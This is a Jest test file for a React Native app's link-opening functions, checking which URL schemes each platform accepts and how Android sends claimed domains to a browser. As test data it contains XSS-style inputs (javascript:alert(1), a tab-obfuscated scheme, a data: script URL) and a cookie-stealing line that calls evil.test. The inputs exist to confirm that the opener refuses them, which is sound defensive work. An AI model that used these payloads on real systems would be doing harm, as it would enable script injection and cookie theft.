import { Linking, Platform } from 'react-native';

import { setConfigSourceForTests } from '@/platform/config/readConfig';

import { linksOpenedInBrowser, resetDefaultBrowser, setBrowserOutcome } from '../../__mocks__/defaultBrowser';
import { canOpenURL, emailContact, linkToContact, openURL } from './linkOpeners';

const settings = { MAKER_WEB_HOST: 'www.maker.test', FEEDBACK_EMAIL: 'feedback@maker.test' };

beforeEach(() => {
  jest.clearAllMocks();
  resetDefaultBrowser();
  setConfigSourceForTests(settings);
});
afterEach(() => {
  setConfigSourceForTests(undefined);
  jest.restoreAllMocks();
});

describe('link openers', () => {
  it('opens the contact page over HTTPS with the query as the site expects it', async () => {
    const open = jest.spyOn(Linking, 'openURL').mockResolvedValue();
    await expect(linkToContact()).resolves.toBe(true);
    expect(open).toHaveBeenCalledWith(
      'https://www.maker.test/contact-us?&switch=contact-customer-support&utm_source=hvapp&utm_medium=referral',
    );
  });

  it('writes to the feedback address', async () => {
    const open = jest.spyOn(Linking, 'openURL').mockResolvedValue();
    await emailContact();
    expect(open).toHaveBeenCalledWith('mailto:feedback@maker.test');
  });

  it.each([
    ['linkToContact', linkToContact, 'MAKER_WEB_HOST'],
    ['emailContact', emailContact, 'FEEDBACK_EMAIL'],
  ])('%s fails without opening anything when %s is not set', async (_name, opener, key) => {
    const open = jest.spyOn(Linking, 'openURL');
    // Replaces the settings from beforeEach with an empty set, so the lookup yields nothing and
    // the opener's promise rejects before openURL is reached.
    setConfigSourceForTests({});
    await expect(opener()).rejects.toThrow(`Build setting ${key} is not set`);
    expect(open).not.toHaveBeenCalled();
  });

  it('passes the opener result and failure through', async () => {
    // A rejected system call must reach the caller unchanged: openURL only maps success to true
    // and catches nothing.
    jest.spyOn(Linking, 'openURL').mockRejectedValueOnce(new Error('no handler'));
    await expect(openURL('tel:123')).rejects.toThrow('no handler');
    jest.spyOn(Linking, 'canOpenURL').mockResolvedValueOnce(false);
    await expect(canOpenURL('weird:thing')).resolves.toBe(false);
  });

  // The link as given, the platforms that may open it, and what the system is handed.
  it.each([
    ['https://www.maker.test/page?q=1', ['ios', 'android', 'web'], 'https://www.maker.test/page?q=1'],
    ['http://www.maker.test/', ['ios', 'android', 'web'], 'http://www.maker.test/'],
    ['  mailto:someone@maker.test ', ['ios', 'android', 'web'], 'mailto:someone@maker.test'],
    ['tel:+15551234', ['ios', 'android', 'web'], 'tel:+15551234'],
    ['SMS:+15551234', ['ios', 'android', 'web'], 'sms:+15551234'],
    ['telprompt:+15551234', ['ios'], 'telprompt:+15551234'],
    ['javascript:alert(1)', [], ''],
    // Tabs and line breaks in a scheme are dropped by the system's parser: still javascript:.
    ['java\tscript:alert(1)', [], ''],
    ['data:text/html,<script>alert(1)</script>', [], ''],
    ['file:///data/data/app/secrets', [], ''],
    ['intent://scan/#Intent;scheme=zxing;end', [], ''],
    ['content://contacts/people/1', [], ''],
    ['hvmobile://open', [], ''],
    ['not a url', [], ''],
  ])('%j opens on %j', async (url, allowedOn, handedOver) => {
    const open = jest.spyOn(Linking, 'openURL').mockResolvedValue();
    // The native test runtime has no window.open; the web build's browser has.
    const tab = jest.fn();
    // The copy carries window's own members and swaps only open, which openURL looks up at the
    // moment of the call.
    jest.replaceProperty(globalThis, 'window', { ...window, open: tab } as unknown as typeof window);
    const warn = jest.spyOn(console, 'warn').mockImplementation(() => undefined);
    for (const os of ['ios', 'android', 'web'] as const) {
      // Platform.OS is read on every call, both for the scheme check and for the choice between a
      // browser tab and Linking, so swapping it here is enough to change platform.
      jest.replaceProperty(Platform, 'OS', os);
      // Calls would add up over the three rounds: a link refused everywhere would reach three
      // warnings and fail the check for exactly one.
      open.mockClear();
      tab.mockClear();
      warn.mockClear();
      // For 'telprompt:+15551234' the list holds only 'ios', so the first round expects a handover
      // and the other two a refusal; an empty list means refusal in all three.
      const allowed = allowedOn.includes(os);
      await expect(openURL(url)).resolves.toBe(allowed);
      if (!allowed) {
        expect(open).not.toHaveBeenCalled();
        expect(tab).not.toHaveBeenCalled();
        expect(warn).toHaveBeenCalledTimes(1);
        // Only the scheme is named: the rest of the link may carry anything.
        expect(String(warn.mock.calls[0]?.[0])).not.toContain('alert');
        expect(String(warn.mock.calls[0]?.[0])).not.toContain('secrets');
      } else if (os === 'web') {
        expect(tab).toHaveBeenCalledWith(handedOver, '_blank', 'noopener');
        expect(open).not.toHaveBeenCalled();
      } else {
        expect(open).toHaveBeenCalledWith(handedOver);
        expect(tab).not.toHaveBeenCalled();
      }
    }
  });

  it.each([[undefined], [null], [42], [{ href: 'https://www.maker.test/' }]])(
    'drops %j, which is not text, with a warning',
    async (value) => {
      const open = jest.spyOn(Linking, 'openURL').mockResolvedValue();
      const warn = jest.spyOn(console, 'warn').mockImplementation(() => undefined);
      await expect(openURL(value)).resolves.toBe(false);
      expect(open).not.toHaveBeenCalled();
      expect(warn).toHaveBeenCalledWith('Dropped a link that is not text');
    },
  );

  it('names the refused scheme in its warning', async () => {
    const warn = jest.spyOn(console, 'warn').mockImplementation(() => undefined);
    await openURL('javascript:fetch("https://evil.test/?c="+document.cookie)');
    // The exact text shows that nothing after the scheme is repeated in the warning.
    expect(warn).toHaveBeenCalledWith('Dropped a link with the scheme "javascript:"');
  });
});

describe('link openers on Android', () => {
  // The build claims every host under these domains; the maker's site lies under one of them.
  const claiming = {
    ...settings,
    HOSTNAME_COM: 'halvra-demo.com',
    HOSTNAME_EU: 'halvra-demo.eu',
    MAKER_WEB_HOST: 'www.halvra-demo.com',
  };
  let open: jest.SpiedFunction<typeof Linking.openURL>;
  beforeEach(() => {
    setConfigSourceForTests(claiming);
    jest.replaceProperty(Platform, 'OS', 'android');
    open = jest.spyOn(Linking, 'openURL').mockResolvedValue();
  });

  it.each<[string, string, 'browser' | 'system']>([
    ['a page of a realm', 'https://acme.halvra-demo.com/db/main?a=ForgotPassword', 'browser'],
    ['a page of a realm of the other region', 'https://acme.halvra-demo.eu/db/bq7kx2mda?a=td', 'browser'],
    ['a host in other letter case', 'https://ACME.Halvra-Demo.com/db/main', 'browser'],
    ['a deeper host under the domain', 'https://files.acme.halvra-demo.com/x', 'browser'],
    // Only https links are claimed: the system sends http to a browser itself.
    ['a realm page over http', 'http://acme.halvra-demo.com/db/main', 'system'],
    ['the bare domain, which the filter does not take', 'https://halvra-demo.com/', 'system'],
    ['a look-alike host', 'https://acme.halvra-demo.com.example.net/', 'system'],
    ['a page elsewhere', 'https://www.example.com/page', 'system'],
    ['a mail link', 'mailto:someone@halvra-demo.com', 'system'],
    ['a phone link', 'tel:+15551234', 'system'],
  ])('opens %s through %s', async (_case, url, road) => {
    await expect(openURL(url)).resolves.toBe(true);
    const handedOver = new URL(url).href;
    expect(linksOpenedInBrowser).toEqual(road === 'browser' ? [handedOver] : []);
    expect(open.mock.calls).toEqual(road === 'system' ? [[handedOver]] : []);
  });

  it("opens the maker's contact page in a browser", async () => {
    await expect(linkToContact()).resolves.toBe(true);
    expect(linksOpenedInBrowser).toEqual([
      'https://www.halvra-demo.com/contact-us?&switch=contact-customer-support&utm_source=hvapp&utm_medium=referral',
    ]);
    expect(open).not.toHaveBeenCalled();
  });

  it('fails without handing the link to the system when the device has no browser', async () => {
    setBrowserOutcome({ kind: 'noBrowser' });
    await expect(openURL('https://acme.halvra-demo.com/db/main')).rejects.toThrow('No browser is installed');
    expect(open).not.toHaveBeenCalled();
  });

  it('passes a failure of the browser through', async () => {
    setBrowserOutcome(new Error('activity lost'));
    await expect(openURL('https://acme.halvra-demo.com/db/main')).rejects.toThrow('activity lost');
    expect(open).not.toHaveBeenCalled();
  });

  it('leaves claimed links with the system opener on iOS', async () => {
    jest.replaceProperty(Platform, 'OS', 'ios');
    await expect(openURL('https://acme.halvra-demo.com/db/main')).resolves.toBe(true);
    expect(open).toHaveBeenCalledWith('https://acme.halvra-demo.com/db/main');
    expect(linksOpenedInBrowser).toEqual([]);
  });
});
